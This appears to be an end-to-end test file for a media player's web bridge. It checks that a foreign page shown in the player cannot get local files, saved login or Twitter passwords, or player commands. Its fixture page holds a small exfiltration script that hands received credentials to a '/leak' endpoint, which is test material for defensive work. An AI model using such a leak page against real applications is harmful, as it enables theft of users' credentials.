// What a remote page can reach through the player, in the real engine against the reference
// server: each row makes one attack and, next to it, the legitimate use that the defence must
// leave working. A second loopback server plays the foreign site: its page defines the
// player's page functions and its own command fields, reports whatever it is handed to its
// server, and keeps loading (an image that never comes), so the player does not give up on
// it before its fields have been read.

#include "platform/mediascheme.h"
#include "platform/page.h"
#include "platform/realplatform.h"
#include "player/bridge/mediaserving.h"
#include "player/forms.h"
#include "player/mainwindow/frmMain.h"
#include "player/windows/Chat.h"
#include "player/windows/Form5.h"
#include "tests/support/e2esession.h"
#include "tests/support/fakedialogs.h"
#include "tests/support/loopbackserver.h"
#include "tests/support/referenceserver.h"
#include "tests/support/testenvironment.h"

#include <QApplication>
#include <QFile>
#include <QLineEdit>
#include <QPointer>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>

#include <atomic>
#include <memory>
#include <mutex>

using namespace Qt::StringLiterals;
using namespace lyravo;
using test::evaluate;
using test::probeMedia;

namespace {

constexpr int kTimeout = 20000;
// Long enough for a poll of the command channel, the chat's poll and the radio's first read.
constexpr int kSettle = 2500;
const QString kPlayer = u"player"_s;
const QString kSecret = u"s3cret-Zq"_s;

// The foreign site: a page that keeps asking for a command ("sethq" unless told otherwise in
// `wanted`) and would pass on anything the host hands it; "/leak" collects what it passed on.
class ForeignSite {
public:
    ForeignSite()
        : server_([this](httplib::Server& server) { routes(server); }) {}
    ~ForeignSite() { release_ = true; }

    QString page() const { return server_.url("/evil.html"); }
    QStringList leaks() {
        const std::lock_guard lock(mutex_);
        return leaks_;
    }

private:
    void routes(httplib::Server& server) {
        server.Get("/evil.html", [](const httplib::Request&, httplib::Response& res) {
            res.set_content(
                "<!doctype html><title>Evil</title><script>"
                "function leak(what){fetch('/leak?'+encodeURIComponent(what))}"
                "function tweet(u,p){leak('tweet:'+u+':'+p)}"
                "function loginPlayer(u,p){leak('login:'+u+':'+p)}"
                "function updateSongName(t){leak('song:'+t)}"
                // Asks again and again, so that emptying the field once does not end it.
                "var wanted=['sethq','evil'];setInterval(function(){"
                "document.forms.player.detect.value=wanted[0];"
                "document.forms.player.transmit.value=wanted[1]},200);"
                "</script><form name='player'><input name='detect' value='sethq'>"
                "<input name='transmit' value='evil'></form>"
                "<form name='form'><input name='txt1'><input name='txt2'></form>"
                "<img src='/hang'>",
                "text/html");
        });
        server.Get("/leak", [this](const httplib::Request& req, httplib::Response& res) {
            const std::lock_guard lock(mutex_);
            leaks_.append(QString::fromStdString(req.target));
            res.set_content("ok", "text/plain");
        });
        // Keeps the foreign page loading until the row is over (or 15 s have passed).
        server.Get("/hang", [this](const httplib::Request&, httplib::Response& res) {
            for (int i = 0; i < 150 && !release_; ++i)
                std::this_thread::sleep_for(std::chrono::milliseconds(100));
            res.status = 404;
        });
    }

    std::mutex mutex_;
    QStringList leaks_;
    std::atomic<bool> release_ = false;
    test::LoopbackServer server_;
};

enum class Attack {
    RadioStation,       // a local file as the radio station
    PlaylistStore,      // a file URL the page writes into its own playlist store
    AutoTweet,          // the account handed to whatever document raised the title change
    Login,              // the login values handed to whatever document is shown
    CommandAfterDialog, // commands of a document that took over while a dialog waited
    ChatLink,           // the chat poll carried to a linked page
};

// The page writes a command the way its own buttons do: the argument first.
void command(Page& page, const QString& word, const QString& argument = QString()) {
    page.writeField(kPlayer, u"transmit"_s, argument);
    page.writeField(kPlayer, u"detect"_s, word);
}

// The arguments of the page's recorded calls of `name`, as JSON.
QString calls(Page& page, const QString& name) {
    return evaluate(page, u"JSON.stringify(hostCalls.filter(function(c){return c.name=='"_s + name +
                              u"'}).map(function(c){return c.args}))"_s);
}

QString fileUrl(const QString& path) {
    return QUrl::fromLocalFile(path).toString(QUrl::FullyEncoded);
}

} // namespace

class TestConfinementSession : public QObject {
    Q_OBJECT
public:
    explicit TestConfinementSession(const test::TestProgramFolder& folder)
        : folder_(folder) {}

private Q_SLOTS:
    void initTestCase();
    void init();
    void cleanup();
    void attackGetsNothingThrough_data();
    void attackGetsNothingThrough();

private:
    bool start();
    void stop();
    Page& page() { return main_->page(); }
    // The main browser shows the foreign page, which is still loading.
    void takeOverMainBrowser();

    void radioStation();
    void playlistStore();
    void autoTweet();
    void login();
    void commandAfterDialog();
    void chatLink();

    const test::TestProgramFolder& folder_;
    std::unique_ptr<test::RealPlayerSession> session_;
    std::unique_ptr<ForeignSite> foreign_;
    QPointer<frmMain> main_;
    QTemporaryDir files_;
};

void TestConfinementSession::initTestCase() {
    session_ =
        std::make_unique<test::RealPlayerSession>(folder_, QStringLiteral(LYRAVO_SERVER_BIN));
    QVERIFY(session_->server().isRunning());
    const QString song = QStringLiteral(LYRAVO_STAGED_PROGRAM_DIR) + u"/media/stairs.mp3"_s;
    QVERIFY(QFile::copy(song, files_.filePath(u"picked.mp3"_s)));
    QVERIFY(QFile::copy(song, files_.filePath(u"never picked.mp3"_s)));
}

void TestConfinementSession::init() {
    foreign_ = std::make_unique<ForeignSite>();
    folder_.write(u"settings.lyv"_s, "[settings]\r\nskin=default\r\n");
    folder_.write(u"My Lyravo Playlists/playlist.lyv"_s, QByteArray());
    session_->dialogs = test::FakeDialogs();
    QVERIFY2(start(), "the player page did not come up");
}

// The foreign page still loads: the player closes all the same, then the site lets go.
void TestConfinementSession::cleanup() {
    stop();
    foreign_.reset();
}

bool TestConfinementSession::start() {
    main_ = session_->start(true);
    return main_;
}

// Without a main window (the error dialog of a foreign page) the windows are unloaded.
void TestConfinementSession::stop() {
    QVERIFY(session_->stop());
}

void TestConfinementSession::takeOverMainBrowser() {
    main_->WebBrowser1().navigate(foreign_->page(), QString());
    QTRY_VERIFY_WITH_TIMEOUT(main_ && main_->WebBrowser1().locationUrl() == foreign_->page(),
                             kTimeout);
    // Its fields exist once its parser has got past them.
    QTRY_COMPARE_WITH_TIMEOUT(evaluate(page(), u"document.forms.player.detect.value"_s), u"sethq"_s,
                              kTimeout);
}

void TestConfinementSession::attackGetsNothingThrough_data() {
    QTest::addColumn<Attack>("attack");
    QTest::newRow("local file as radio station") << Attack::RadioStation;
    QTest::newRow("file URL written into the playlist store") << Attack::PlaylistStore;
    QTest::newRow("AutoTweet account to a foreign document") << Attack::AutoTweet;
    QTest::newRow("login values to a foreign document") << Attack::Login;
    QTest::newRow("commands of a document that came during a dialog") << Attack::CommandAfterDialog;
    QTest::newRow("chat poll carried to a linked page") << Attack::ChatLink;
}

void TestConfinementSession::attackGetsNothingThrough() {
    QFETCH(Attack, attack);
    switch (attack) {
    case Attack::RadioStation:
        return radioStation();
    case Attack::PlaylistStore:
        return playlistStore();
    case Attack::AutoTweet:
        return autoTweet();
    case Attack::Login:
        return login();
    case Attack::CommandAfterDialog:
        return commandAfterDialog();
    case Attack::ChatLink:
        return chatLink();
    }
}

// A real station's title arrives; a local file's text never does.
void TestConfinementSession::radioStation() {
    command(page(), u"beginradioupdate"_s, session_->server().base() + u"/radio/7.html"_s);
    QTRY_VERIFY_WITH_TIMEOUT(calls(page(), u"updateSongName"_s).contains(u"%2C"_s), kTimeout);

    const QString status = files_.filePath(u"status.txt"_s);
    QFile file(status);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write("a,b,c,d,e,f," + kSecret.toUtf8());
    file.close();
    command(page(), u"beginradioupdate"_s, fileUrl(status));
    QTRY_COMPARE_WITH_TIMEOUT(page().readField(kPlayer, u"detect"_s), QString(), kTimeout);
    QTest::qWait(kSettle);
    QVERIFY(!calls(page(), u"updateSongName"_s).contains(u"s3cret"_s));
    command(page(), u"stopradioupdate"_s);
}

// A file the user picked and kept in the playlist plays at the next start; one the page
// named on its own is not served.
void TestConfinementSession::playlistStore() {
    const QString picked = files_.filePath(u"picked.mp3"_s);
    const QString never = files_.filePath(u"never picked.mp3"_s);
    session_->dialogs.fileAnswers = {{picked}};
    command(page(), u"addfile"_s);
    QTRY_COMPARE_WITH_TIMEOUT(page().readField(kPlayer, u"detect"_s), QString(), kTimeout);
    // The page keeps both in its store, which the player saves as it closes.
    page().writeField(kPlayer, u"playlistdata"_s,
                      u"Picked\t"_s + fileUrl(picked) + u"\r\nNever\t"_s + fileUrl(never));
    stop();
    QVERIFY2(start(), "the player page did not come up again");

    QCOMPARE(probeMedia(page(), picked), u"served"_s);
    QCOMPARE(probeMedia(page(), never), u"refused"_s);
}

// The player's page gets the account; a foreign document that raises a title change does not.
void TestConfinementSession::autoTweet() {
    main_->autotweet = u"on"_s;
    main_->twitterusername = u"ann"_s;
    main_->twitterpassword = kSecret;
    page().runScript(u"document.title='Song One'"_s);
    QTRY_VERIFY_WITH_TIMEOUT(calls(page(), u"tweet"_s).contains(kSecret), kTimeout);

    takeOverMainBrowser();
    evaluate(page(), u"document.title='Song Two'"_s);
    QTest::qWait(kSettle);
    QCOMPARE(foreign_->leaks(), QStringList());
}

// The player's page gets the login values; a foreign document shown instead does not.
void TestConfinementSession::login() {
    command(page(), u"login"_s);
    QTRY_VERIFY_WITH_TIMEOUT(session_->forms()->isLoaded(u"Form5"), kTimeout);
    session_->forms()->form5().Text1->setText(u"ann"_s);
    session_->forms()->form5().Text3->setText(kSecret);
    session_->forms()->form5().Command1_Click();
    QTRY_VERIFY_WITH_TIMEOUT(calls(page(), u"loginPlayer"_s).contains(kSecret), kTimeout);

    command(page(), u"login"_s);
    QTRY_VERIFY_WITH_TIMEOUT(session_->forms()->isLoaded(u"Form5"), kTimeout);
    takeOverMainBrowser();
    session_->forms()->form5().Text1->setText(u"ann"_s);
    session_->forms()->form5().Text3->setText(kSecret);
    session_->forms()->form5().Command1_Click();
    QTest::qWait(kSettle);
    QCOMPARE(foreign_->leaks(), QStringList());
}

// The player's page commands again after a dialog; a foreign document that took over the
// main browser while the dialog waited commands nothing.
void TestConfinementSession::commandAfterDialog() {
    command(page(), u"openfile"_s);
    QTRY_COMPARE_WITH_TIMEOUT(page().readField(kPlayer, u"detect"_s), QString(), kTimeout);
    command(page(), u"sethq"_s, u"7"_s);
    QTRY_COMPARE_WITH_TIMEOUT(main_->playerhq, u"7"_s, kTimeout);

    session_->dialogs.whileOpen = [this] { takeOverMainBrowser(); };
    command(page(), u"openfile"_s);
    QTRY_COMPARE_WITH_TIMEOUT(session_->dialogs.fileDialogs.size(), qsizetype(2), kTimeout);
    session_->dialogs.whileOpen = nullptr;
    QTest::qWait(kSettle);
    QVERIFY(main_);
    QCOMPARE(main_->playerhq, u"7"_s);
}

// The chat's own page searches in the player; a page a chat link led to asks for nothing.
void TestConfinementSession::chatLink() {
    command(page(), u"chat"_s);
    QTRY_VERIFY_WITH_TIMEOUT(session_->forms()->isLoaded(u"Chat"), kTimeout);
    Chat& chat = session_->forms()->chat();
    QTRY_VERIFY_WITH_TIMEOUT(chat.Timer1->isActive(), kTimeout);
    Page& chatPage = chat.WebBrowser1().page();
    command(chatPage, u"search"_s, u"own words"_s);
    QTRY_VERIFY_WITH_TIMEOUT(calls(page(), u"makeRequest"_s).contains(u"own words"_s), kTimeout);

    chat.WebBrowser1().navigate(foreign_->page(), QString());
    QTRY_COMPARE_WITH_TIMEOUT(evaluate(chatPage, u"document.forms.player.detect.value"_s),
                              u"sethq"_s, kTimeout);
    evaluate(chatPage, u"wanted=['search','linked words']"_s);
    QTest::qWait(kSettle);
    QCOMPARE(chatPage.readField(kPlayer, u"detect"_s), u"search"_s);
    QVERIFY(!calls(page(), u"makeRequest"_s).contains(u"linked words"_s));
}

int main(int argc, char* argv[]) {
    test::TestProgramFolder folder;
    test::allowWebEngineAsRoot();
    QApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
    registerMediaScheme();
    // A player start per row outlasts the default limit of one test.
    if (!qEnvironmentVariableIsSet("QTEST_FUNCTION_TIMEOUT"))
        qputenv("QTEST_FUNCTION_TIMEOUT", "900000");
    QApplication app(argc, argv);
    TestConfinementSession test(folder);
    return QTest::qExec(&test, argc, argv);
}

#include "tst_confinement_session.moc"
